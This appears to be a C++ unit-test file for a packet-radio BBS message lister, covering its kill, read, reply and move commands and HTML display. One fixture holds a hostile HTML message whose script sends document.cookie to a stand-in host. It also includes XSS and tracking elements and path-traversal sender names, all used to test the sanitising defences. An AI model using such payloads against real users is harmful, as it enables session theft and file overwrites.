#include "lister/message_commands.h"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <fstream>

#include "common/msg_counter.h"
#include "common/msg_files.h"
#include "common/window_messages.h"
#include "lister/lister_texts.h"
#include "tests/lister/lister_command_fakes.h"
#include "tests/support/file_size_limit.h"
#include "tests/support/scoped_env.h"
#include "tests/support/temp_dir.h"

namespace {

namespace fs = std::filesystem;
using namespace qim;
using test::Box;
using test::Record;
using Argv = std::vector<std::string>;

class MessageCommandsTest : public ::testing::Test {
  protected:
    void SetUp() override {
        // The folder in lower case, so the mapped paths read "bbs/<n>.msg".
        fs::create_directories("bbs/files");
        fs::create_directory("SEND");
        fs::create_directory("HTML");
        // Replies take their number from this counter; the first reply queued in a test is
        // expected to be number 11.
        ASSERT_TRUE(EnsureMsgCounter(MSG_COUNTER_START_LISTER));
        Write(Key::BbsReadEditor, "viewer");
    }

    // A failed ASSERT_TRUE leaves only this helper; the test itself goes on with the failure
    // recorded. The same holds for Open.
    void Write(Key key, std::string_view value) { ASSERT_TRUE(settings.Write(key, value)); }
    // A record for which this is not called is a message whose file is missing, a case that
    // several tests rely on.
    static void Message(std::int32_t number, std::string_view text) {
        std::ofstream("bbs/" + std::to_string(number) + ".msg", std::ios::binary) << text;
    }
    // The index has to be on disk before the list opens it, and the rows must be filled before a
    // command can use them. Records are given oldest first, while the newest one shows in row 0.
    void Open(const std::vector<INDEXREC>& records) {
        test::WriteIndex("bbs/BBS.RCV", records);
        ASSERT_TRUE(list.Open());
        list.FillList();
    }
    // The row showing message `number`.
    int Row(std::int32_t number) {
        for (int row = 0; row < list.RowCount(); ++row)
            if (list.RowNumber(row) == number) return row;
        // The message has no row. A row that was found holds only until records are added, since
        // new ones come in at the top.
        return -1;
    }
    std::vector<int> Rows(std::initializer_list<std::int32_t> numbers) {
        std::vector<int> rows;
        for (const std::int32_t n : numbers) rows.push_back(Row(n));
        return rows;
    }
    // Read from the file and not from the list, so it shows what was really stored. The letters
    // come in file order, oldest record first, which is the reverse of the rows.
    std::string Statuses() const {
        std::string letters;
        for (const INDEXREC& record : test::ReadIndex("bbs/BBS.RCV")) letters += record.Status;
        return letters;
    }

    // The order of the members matters: dir is built before settings takes the path of the current
    // folder, clock before host refers to it, and list and commands come last because they work on
    // the members above.
    test::TempDir dir;
    Settings settings = test::TestSettings();
    test::FakeStatus status;
    test::FakeDialogs dialogs;
    test::FakeClock clock{2024, 3, 5, 9, 7};
    test::FakeKill kill;
    test::FakeCommandHost host{clock};
    test::FakeProgress prepare;
    test::FakePartProgress parts;
    test::SpawnRecorder spawns;
    // The DOS path is mapped onto the bbs/BBS.RCV that Open writes, so the list and the tests
    // share one file.
    MessageList list{status, dialogs, "BBS\\BBS.RCV"};
    MessageCommands commands{list, {settings, dialogs, kill, host, prepare, parts, clock}};
};

TEST_F(MessageCommandsTest, GetTogglesListedKilledFailedAndGetOnly) {
    const std::string letters = " KGNRCEFM";
    std::vector<INDEXREC> records;
    for (std::size_t i = 0; i < letters.size(); ++i)
        records.push_back(Record(static_cast<std::int32_t>(100 + i), letters[i]));
    Open(records);
    const std::string after = "GG NRCGFM";
    for (std::size_t i = 0; i < letters.size(); ++i) {
        SCOPED_TRACE(std::string("status '") + letters[i] + "'");
        host.readNow.clear();
        commands.CmGetMsg({Row(static_cast<std::int32_t>(100 + i))});
        EXPECT_EQ(Statuses()[i], after[i]);
        const bool changes = after[i] != letters[i];
        EXPECT_EQ(host.readNow, changes ? std::vector<std::uint32_t>{READNOW_RESCAN}
                                        : std::vector<std::uint32_t>{});
        if (changes) {
            EXPECT_EQ(list.RowImage(Row(static_cast<std::int32_t>(100 + i))),
                      StatusImageIndex(after[i]));
        }
    }
    commands.CmGetMsg({});
    EXPECT_EQ(dialogs.shown.back(), (Box{"No Msg Is Selected !", "QIMBBS", BoxIcon::Stop}));
}

TEST_F(MessageCommandsTest, StatusChangesFollowTheRecordWhenRowsMoveMeanwhile) {
    Open({Record(101, 'R'), Record(102, 'R'), Record(103, 'R')});
    for (int n : {101, 102, 103}) Message(n, "text\r\n");
    // 103 is in row 0 and 101 in row 2. Once two records are added, these rows show 105 and 103,
    // so a command that went on using the row numbers would mark the wrong messages.
    const std::vector<int> rows = Rows({103, 101});
    // The forwarder reports two new records while the first question is open: every row
    // moves down by two.
    kill.answers = {KILL_OK, KILL_OK};
    bool appended = false;
    struct AppendingKill : KillQuestion {
        test::FakeKill& inner;
        std::function<void()> before;
        AppendingKill(test::FakeKill& k, std::function<void()> b)
            : inner(k), before(std::move(b)) {}
        int AskKill(std::string_view q, int n) override {
            // std::exchange empties the member before the function runs, so the records are
            // appended at the first question and not again at the second.
            if (before) std::exchange(before, nullptr)();
            return inner.AskKill(q, n);
        }
    } moving(kill, [&] {
        test::AppendIndex("bbs/BBS.RCV", {Record(104, ' '), Record(105, ' ')});
        list.AppendNew();
        appended = true;
    });
    MessageCommands killing{list, {settings, dialogs, moving, host, prepare, parts, clock}};
    killing.CmKillMsg(rows);
    EXPECT_TRUE(appended);
    EXPECT_EQ(Statuses(), "KRK  ");
    EXPECT_EQ(kill.asked, (std::vector<std::string>{"Kill 103.MSG ?", "Kill 101.MSG ?"}));
    EXPECT_EQ(list.RowImage(Row(103)), StatusImageIndex('K'));
    EXPECT_EQ(list.RowImage(Row(104)), StatusImageIndex(' '));
}

TEST_F(MessageCommandsTest, KillAsksUntilKillAllAndHandlesMissingFiles) {
    Open({Record(101, 'R'), Record(102, 'N'), Record(103, 'R')});
    for (int n : {101, 102, 103}) Message(n, "text\r\n");
    // Cancel spares 101 and the command goes on; Kill All at 102 covers 103 as well, which makes
    // two questions for three rows. Both questions are given 3, the size of the selection and not
    // what is left of it.
    kill.answers = {KILL_CANCEL, KILL_ALL};
    commands.CmKillMsg(Rows({101, 102, 103}));
    EXPECT_EQ(kill.asked, (std::vector<std::string>{"Kill 101.MSG ?", "Kill 102.MSG ?"}));
    EXPECT_EQ(kill.counts, (std::vector<int>{3, 3}));
    EXPECT_TRUE(fs::exists("bbs/101.msg"));
    EXPECT_FALSE(fs::exists("bbs/102.msg"));
    EXPECT_FALSE(fs::exists("bbs/103.msg"));
    EXPECT_EQ(Statuses(), "RKK");
    EXPECT_TRUE(dialogs.shown.empty());

    // One row: the dialog is told so ("Kill All" is then disabled).
    kill.asked.clear();
    kill.counts.clear();
    commands.CmKillMsg(Rows({101}));
    EXPECT_EQ(kill.counts, (std::vector<int>{1}));
    EXPECT_EQ(Statuses(), "KKK");
}

TEST_F(MessageCommandsTest, KillWithoutAFileKillsOnlyReadNewAndFailedOnes) {
    // With no message files, R, N and E become K, while G, the blank and C stay. No question is
    // asked, but each of the six rows gets its box.
    const std::string letters = "GRNE C";
    std::vector<INDEXREC> records;
    for (std::size_t i = 0; i < letters.size(); ++i)
        records.push_back(Record(static_cast<std::int32_t>(200 + i), letters[i]));
    Open(records);
    std::vector<int> rows;
    for (std::size_t i = 0; i < letters.size(); ++i)
        rows.push_back(Row(static_cast<std::int32_t>(200 + i)));
    commands.CmKillMsg(rows);
    EXPECT_EQ(Statuses(), "GKKK C");
    EXPECT_TRUE(kill.asked.empty());
    ASSERT_EQ(dialogs.shown.size(), letters.size());
    EXPECT_EQ(dialogs.shown[0], (Box{"That Msg Not Exists !", "QIMBBS", BoxIcon::Information}));
    commands.CmKillMsg({});
    EXPECT_EQ(dialogs.shown.back(), (Box{"No Msg Is Selected !", "QIMWIN", BoxIcon::Stop}));
}

TEST_F(MessageCommandsTest, ReadStartsTheEditorOrShowsTheBox) {
    Open({Record(5, 'N'), Record(6, 'N')});
    Message(5, "Hello\r\n");
    commands.CmReadMsg(Rows({6, 5}));
    EXPECT_EQ(host.readNow, (std::vector<std::uint32_t>{READNOW_MAIL_SEEN, READNOW_MAIL_SEEN}));
    EXPECT_EQ(dialogs.shown,
              (std::vector<Box>{{"That Message Doesn't Exist !", "QIMWIN", BoxIcon::Stop}}));
    EXPECT_EQ(spawns.spawned, (std::vector<Argv>{{"viewer", "bbs/5.msg"}}));
    EXPECT_EQ(Statuses(), "RN");

    // The editor not starting changes nothing.
    spawns.started = false;
    commands.CmReadMsg(Rows({6, 5}));
    EXPECT_EQ(Statuses(), "RN");
    commands.CmReadMsg({});
    EXPECT_EQ(dialogs.shown.back(), (Box{"No Msg Is Selected !", "QIMWIN", BoxIcon::Stop}));

    // A read editor stored with options: its words, then the message.
    spawns.started = true;
    spawns.spawned.clear();
    Write(Key::BbsReadEditor, "\"/opt/DOS Edit/dosedit\" --read-only -c 437");
    commands.CmReadMsg(Rows({5}));
    EXPECT_EQ(
        spawns.spawned,
        (std::vector<Argv>{{"/opt/DOS Edit/dosedit", "--read-only", "-c", "437", "bbs/5.msg"}}));
}

TEST_F(MessageCommandsTest, AnHtmlMessageIsShownFromItsHtmlLine) {
    INDEXREC html = Record(7, 'N');
    html.HtmlFlag = MSG_HTML_FLAG;
    Open({html});
    Message(7, "x\r\n<html>\r\nb\r\n");
    commands.CmReadMsg(Rows({7}));
    const std::string pagePath = "HTML/temp.htm";
    EXPECT_EQ(test::Bytes(pagePath), std::string(HTML_PAGE_POLICY) + "<html>\r\nb\r\n");
    const Argv page{"xdg-open", (fs::current_path() / pagePath).string()};
    EXPECT_EQ(spawns.spawned, (std::vector<Argv>{page}));
    EXPECT_EQ(Statuses(), "R");

    // With the filter on nothing is shown, and the message is read all the same.
    fs::remove(pagePath);
    spawns.spawned.clear();
    Write(Key::HtmlFilter, "1");
    ASSERT_TRUE(list.WriteRecordAt(list.ItemOffset(0), html));
    commands.CmReadMsg(Rows({7}));
    EXPECT_FALSE(fs::exists(pagePath));
    EXPECT_TRUE(spawns.spawned.empty());
    EXPECT_EQ(Statuses(), "R");

    // No desktop opener: a box says so, and the message is read all the same.
    Write(Key::HtmlFilter, "0");
    ASSERT_TRUE(list.WriteRecordAt(list.ItemOffset(0), html));
    spawns.started = false;
    fs::create_directory("empty");
    const test::ScopedEnv path({{"PATH", (dir.path() + "/empty").c_str()}});
    commands.CmReadMsg(Rows({7}));
    EXPECT_EQ(dialogs.shown, (std::vector<Box>{{"Can't Open The File: xdg-open Is Missing !\n "
                                                "Install The Package xdg-utils",
                                                "QIMBBS", BoxIcon::Stop}}));
    EXPECT_EQ(Statuses(), "R");
}

TEST_F(MessageCommandsTest, AnHtmlPageRunsNoScriptAndLoadsNothingButKeepsTheLines) {
    INDEXREC html = Record(8, 'N');
    html.HtmlFlag = MSG_HTML_FLAG;
    Open({html});
    const std::string lines =
        "<HTML><head><script>document.location='http://qq9zzz.example/'+document.cookie"
        "</script></head>\r\n"
        "<body style=\"color:red\" onload=\"alert(1)\"><iframe src=\"http://x.example/\">"
        "</iframe>\r\n"
        "<img src=\"http://x.example/track.gif\"><img src=\"data:image/png;base64,AAAA\">\r\n"
        "Gr\x81\xE1"
        "e</body></HTML>\r\n";
    Message(8, "R:240305/0907Z @:QQ9BBS\r\nFrom: QQ1AA\r\n\r\n" + lines);
    commands.CmReadMsg(Rows({8}));
    EXPECT_EQ(test::Bytes("HTML/temp.htm"),
              "<meta http-equiv=\"Content-Security-Policy\" content=\"default-src 'none'; "
              "style-src 'unsafe-inline'; img-src data:; form-action 'none'; base-uri "
              "'none'\">\r\n" +
                  lines);
}

TEST_F(MessageCommandsTest, ExtractAndQuoteHelpers) {
    Message(1, "head\r\nnot <html> here\r\n<HtMl><body>\r\nrest\r\n<html>again");
    ASSERT_TRUE(ExtractHtml("bbs/1.msg", "page.htm"));
    const std::string policy(HTML_PAGE_POLICY);
    EXPECT_EQ(test::Bytes("page.htm"), policy + "<HtMl><body>\r\nrest\r\n<html>again");
    Message(2, "no page\r\n");
    ASSERT_TRUE(ExtractHtml("bbs/2.msg", "page.htm"));
    EXPECT_EQ(test::Bytes("page.htm"), policy);
    EXPECT_FALSE(ExtractHtml("bbs/none.msg", "page.htm"));

    const std::string longLine(600, 'L');
    Message(3, "a\r\n\r\n" + longLine + "\r\nlast");
    ASSERT_TRUE(CopyQuoted("bbs/3.msg", "quoted.txt"));
    EXPECT_EQ(test::Bytes("quoted.txt"),
              ">a\r\n>\r\n>" + longLine.substr(0, 498) + ">" + longLine.substr(498) + "\r\n>last");
    EXPECT_FALSE(CopyQuoted("bbs/none.msg", "quoted.txt"));
    EXPECT_FALSE(CopyQuoted("bbs/3.msg", "nowhere/quoted.txt"));
}

TEST_F(MessageCommandsTest, DecodeHandsTheMessageToTheConverterToExtract) {
    Open({Record(123, 'N'), Record(124, 'N')});
    Message(123, "7PLUS parts\r\n");
    // Message 124 has no file and gets the box but, unlike in CmReadMsg, no READNOW_MAIL_SEEN; the
    // one post belongs to 123.
    commands.CmDecode7Plus(Rows({124, 123}));
    EXPECT_EQ(spawns.spawned, (std::vector<Argv>{{"QIM7PLUS", "bbs/123.msg", "-X"}}));
    EXPECT_EQ(host.readNow, (std::vector<std::uint32_t>{READNOW_MAIL_SEEN}));
    EXPECT_EQ(dialogs.shown,
              (std::vector<Box>{{"That Message Doesn't Exist !", "QIMBBS", BoxIcon::Stop}}));
    EXPECT_EQ(Statuses(), "RN");
}

TEST_F(MessageCommandsTest, DoubleClickGetsOrReadsByStatus) {
    Open({Record(1, ' '), Record(2, 'N'), Record(3, 'C'), Record(4, 'K')});
    Message(2, "text\r\n");
    // The blank and K become G, as with CmGetMsg; N is read and becomes R, and C is left alone.
    commands.NmDblClick(Rows({4, 3, 2, 1}));
    EXPECT_EQ(Statuses(), "GRCG");
    EXPECT_EQ(spawns.spawned, (std::vector<Argv>{{"viewer", "bbs/2.msg"}}));
    commands.NmDblClick({});
    EXPECT_EQ(dialogs.shown.back(), (Box{"No Msg Is Selected !", "QIMBBS", BoxIcon::Stop}));
}

TEST_F(MessageCommandsTest, MoveCopiesAndMarksOrStops) {
    Open({Record(1, 'R'), Record(2, 'R', "QIM#photo.jpg"), Record(3, 'R'), Record(4, 'N'),
          Record(5, 'R'), Record(6, 'R')});
    for (int n : {1, 2, 3, 5, 6}) Message(n, "message " + std::to_string(n) + "\r\n");
    const std::string base = dir.path() + "/out";
    fs::create_directory(base);
    std::ofstream(base + "/taken.txt") << "old";
    fs::create_directory(base + "/folder");
    // Message 2 takes no target from the queue: its title makes it a binary file, and the box
    // comes before the dialog. That is why the entries stand for 1, 3, 4 and 5.
    host.targets = {{base + "/one.txt"},   // 1: copied
                    {std::nullopt, 12},    // 3: the dialog failed
                    {base + "/four.txt"},  // 4: no message file
                    {base + "/folder"},    // 5: exists and cannot be overwritten
                    {base + "/taken.txt"}};
    dialogs.answer = true;
    commands.CmMoveMsg(Rows({1, 2, 3, 4, 5}));
    EXPECT_EQ(test::Bytes(base + "/one.txt"), "message 1\r\n");
    EXPECT_FALSE(fs::exists(base + "/four.txt"));
    // Only message 1 was copied, so only it becomes M. A failed move leaves the status as it was,
    // and the command goes on with the next row.
    EXPECT_EQ(Statuses(), "MRRNRR");
    EXPECT_EQ(dialogs.shown,
              (std::vector<Box>{{"Msg Is a Binary File !\n That File is in Files Directory",
                                 "QIMBBS", BoxIcon::Stop},
                                {"GetOpenFileName returned Error #12", "WARNING", BoxIcon::Stop},
                                {"That Msg Not Exists !", "QIMBBS", BoxIcon::Information},
                                {"File Operations Error !", "QIMBBS", BoxIcon::Stop}}));
    // There is one question for five rows, as only the target of message 5 exists. The answer is
    // yes, but a folder cannot be overwritten by a file, hence the last box above.
    EXPECT_EQ(
        dialogs.asked,
        (std::vector<Box>{{"File Already Exists!\n OverwriteFile?", "QIMBBS", BoxIcon::Stop}}));

    // Yes overwrites; No ends the command for the rows still to come.
    host.targets = {{base + "/taken.txt"}, {base + "/never.txt"}};
    commands.CmMoveMsg(Rows({5}));
    EXPECT_EQ(test::Bytes(base + "/taken.txt"), "message 5\r\n");
    dialogs.answer = false;
    host.targets = {{base + "/taken.txt"}, {base + "/never.txt"}};
    // The No comes at message 6, so the command ends before 3 can take never.txt from the queue.
    commands.CmMoveMsg(Rows({6, 3}));
    EXPECT_FALSE(fs::exists(base + "/never.txt"));
    EXPECT_EQ(Statuses(), "MRRNMR");
}

TEST_F(MessageCommandsTest, ReplyQuotesAddressesAndQueues) {
    INDEXREC original = Record(31, 'R', "QIM>Hello");
    SetField(original.From, "AB1CD ");
    Open({original});
    Message(31,
            "R:020305/2110Z @:F6XYZ.FRA.EU #:7\r\n"
            "R:020305/2107Z @:F1ZZZ.FRA.EU #:1\r\n"
            "Hello there\r\n");
    // The address is put together from the record and the text: To is the sender without its
    // trailing blank, the title loses QIM> and gains RE:, and AtBbs comes from the last of the two
    // R: lines. The draft quotes the routing lines along with the text.
    commands.CmReplyMsg(Rows({31}));
    ASSERT_TRUE(host.editedDraft.has_value());
    EXPECT_EQ(*host.editedDraft, "SEND\\AB1CD.TXT");
    EXPECT_EQ(test::Bytes("SEND/AB1CD.TXT"),
              ">R:020305/2110Z @:F6XYZ.FRA.EU #:7\r\n>R:020305/2107Z @:F1ZZZ.FRA.EU #:1\r\n"
              ">Hello there\r\n");
    EXPECT_EQ(FieldText(host.editedHeader->Title), "RE:Hello");
    EXPECT_EQ(FieldText(host.editedHeader->To), "AB1CD");
    EXPECT_EQ(FieldText(host.editedHeader->AtBbs), "F1ZZZ.FRA.EU");

    ASSERT_EQ(host.queuedHeaders.size(), 1u);
    const OUTHEADER& queued = host.queuedHeaders[0];
    EXPECT_EQ(queued.Number, 11);
    // No call of one's own is set in this test, so From falls back to NOCALL.
    EXPECT_EQ(FieldText(queued.From), "NOCALL");
    EXPECT_EQ(host.readNow, (std::vector<std::uint32_t>{READNOW_RESCAN}));
    EXPECT_TRUE(fs::exists("SEND/11.OUT"));
    // The queued text is a copy of the draft, which stays where it is.
    EXPECT_EQ(test::Bytes("SEND/11.MSG"), test::Bytes("SEND/AB1CD.TXT"));
    EXPECT_EQ(Statuses(), "R");
}

TEST_F(MessageCommandsTest, ReplyWithoutRoutingTakesTheBbsCallAndKeepsTheDraftInSend) {
    INDEXREC original = Record(32, 'R', "Plain");
    SetField(original.From, "../../x");  // the field keeps "../../"
    Open({original, Record(33, 'R')});
    // The second line starts like a routing line but has no @, so no BBS can be taken from it.
    Message(32, "Routing free\r\nR: no at sign here\r\n");
    Write(Key::BbsBbsCall, "QQ9ZZZ-1");
    Write(Key::PacketMyCall, "QQ9AA-3");
    commands.CmReplyMsg(Rows({32}));
    ASSERT_TRUE(host.editedDraft.has_value());
    // Each of the six characters left in the field turns into an underscore, so the sender's
    // slashes and dots cannot lead the path out of SEND.
    EXPECT_EQ(*host.editedDraft, "SEND\\______.TXT");
    EXPECT_TRUE(fs::exists("SEND/______.TXT"));
    EXPECT_EQ(FieldText(host.editedHeader->AtBbs), "");
    EXPECT_EQ(FieldText(host.editedHeader->Title), "RE:Plain");
    ASSERT_EQ(host.queuedHeaders.size(), 1u);
    // The dialog saw an empty AtBbs; the BBS call fills it in afterwards. Both calls lose their
    // suffix: QQ9ZZZ-1 becomes QQ9ZZZ and QQ9AA-3 becomes QQ9AA.
    EXPECT_EQ(FieldText(host.queuedHeaders[0].AtBbs), "QQ9ZZZ");
    EXPECT_EQ(FieldText(host.queuedHeaders[0].From), "QQ9AA");

    // Cancel in the dialog: nothing queued, the draft stays.
    host.replyOk = false;
    commands.CmReplyMsg(Rows({32}));
    EXPECT_EQ(host.queuedHeaders.size(), 1u);

    // The boxes that end the command early.
    commands.CmReplyMsg(Rows({32, 33}));
    // Message 33 is in the index but has no file.
    commands.CmReplyMsg(Rows({33}));
    commands.CmReplyMsg({});
    EXPECT_EQ(dialogs.shown, (std::vector<Box>{{"Many Msgs are Selected !\n Selected a Msg Only!",
                                                "QIMWIN", BoxIcon::Stop},
                                               {"Msg Not Exists !", "QIMBBS", BoxIcon::Stop},
                                               {"No Msg Is Selected !", "QIMWIN", BoxIcon::Stop}}));
}

TEST_F(MessageCommandsTest, ReplyThatCannotBePreparedIsNotQueued) {
    INDEXREC original = Record(40, 'R', "Hi");
    SetField(original.From, "  ");
    Open({original});
    Message(40, "text\r\n");
    // A blank sender still gets a draft, under the name REPLY, and the dialog opens. The header is
    // turned down only after the dialog was accepted, so nothing is queued and no rescan is
    // posted.
    commands.CmReplyMsg(Rows({40}));
    EXPECT_EQ(*host.editedDraft, "SEND\\REPLY.TXT");
    EXPECT_TRUE(host.queuedHeaders.empty());
    EXPECT_TRUE(host.readNow.empty());
    EXPECT_EQ(dialogs.shown, (std::vector<Box>{{"Invalid Message Header. \n    Cancel !!  ",
                                                "QIMBBS", BoxIcon::Information}}));
}

// Something that is no file stands where a message file should be: the commands show the
// box of a missing message and go on, and no reader waits or throws.
TEST_F(MessageCommandsTest, AMessagePathThatIsNoFileIsAMissingMessage) {
    enum class Kind { Folder, Fifo };
    for (const Kind kind : {Kind::Folder, Kind::Fifo}) {
        SCOPED_TRACE(kind == Kind::Folder ? "a folder" : "a FIFO without a writer");
        fs::remove_all("bbs/50.msg");
        if (kind == Kind::Folder) {
            fs::create_directory("bbs/50.msg");
        } else {
            ASSERT_EQ(::mkfifo("bbs/50.msg", 0644), 0);
        }
        INDEXREC record = Record(50, 'N');
        SetField(record.From, "AB1CD");
        Open({record});
        dialogs.shown.clear();
        host.editedDraft.reset();
        commands.CmReadMsg(Rows({50}));
        commands.CmReplyMsg(Rows({50}));
        commands.CmDecode7Plus(Rows({50}));
        EXPECT_EQ(dialogs.shown,
                  (std::vector<Box>{{"That Message Doesn't Exist !", "QIMWIN", BoxIcon::Stop},
                                    {"Msg Not Exists !", "QIMBBS", BoxIcon::Stop},
                                    {"That Message Doesn't Exist !", "QIMBBS", BoxIcon::Stop}}));
        EXPECT_FALSE(host.editedDraft.has_value());
        EXPECT_TRUE(spawns.spawned.empty());
        EXPECT_EQ(Statuses(), "N");

        // The helpers read nothing from it either.
        EXPECT_FALSE(ExtractHtml("bbs/50.msg", "page.htm"));
        EXPECT_FALSE(CopyQuoted("bbs/50.msg", "quoted.txt"));
        EXPECT_EQ(ReplyAtBbs("bbs/50.msg"), "");
    }
}

// The send list's index cannot grow (a full disk): the prepared reply is taken back.
TEST_F(MessageCommandsTest, AReplyTheSendListCannotRecordLeavesNoOutgoingFile) {
    INDEXREC original = Record(31, 'R', "Hello");
    SetField(original.From, "AB1CD");
    Open({original});
    Message(31, "Hello there\r\n");
    std::vector<INDEXREC> queued;
    for (std::int32_t n = 1; n <= 10; ++n) queued.push_back(Record(n, 'B'));
    test::WriteIndex("SEND/BBS.SND", queued);
    const auto size = static_cast<rlim_t>(fs::file_size("SEND/BBS.SND"));
    {
        const test::FileSizeLimit full(size);
        ASSERT_TRUE(full.set());
        commands.CmReplyMsg(Rows({31}));
    }
    ASSERT_EQ(host.queuedHeaders.size(), 1u);
    EXPECT_EQ(dialogs.shown,
              (std::vector<Box>{{"File Operations Error !", "QIMBBS", BoxIcon::Stop}}));
    EXPECT_FALSE(fs::exists("SEND/11.OUT"));
    EXPECT_FALSE(fs::exists("SEND/11.MSG"));
    EXPECT_TRUE(host.readNow.empty());
    EXPECT_EQ(fs::file_size("SEND/BBS.SND"), size);
    EXPECT_TRUE(fs::exists("SEND/AB1CD.TXT"));  // the draft stays
}

TEST(ReplyNames, DraftNamesFromCallsOffTheAir) {
    // A hyphen stays, trailing blanks go, and a dot, slash, backslash or colon becomes an
    // underscore. ../../x keeps its x here because the name does not pass through the record's
    // field, as it does in the test with message 32.
    const std::vector<std::pair<std::string, std::string>> cases = {
        {"AB1CD ", "SEND\\AB1CD.TXT"},    {"QQ9ZZZ-1", "SEND\\QQ9ZZZ-1.TXT"},
        {"../../x", "SEND\\______x.TXT"}, {"A\\B:C", "SEND\\A_B_C.TXT"},
        {"", "SEND\\REPLY.TXT"},          {"   ", "SEND\\REPLY.TXT"},
    };
    for (const auto& [from, draft] : cases) EXPECT_EQ(ReplyDraftPath(from), draft) << from;
    EXPECT_EQ(ReplyTitle("QIM>Hello"), "RE:Hello");
    EXPECT_EQ(ReplyTitle("qim>Hello"), "RE:qim>Hello");  // the prefix only with case counting
    EXPECT_EQ(ReplyTitle("Hello"), "RE:Hello");
}

}  // namespace
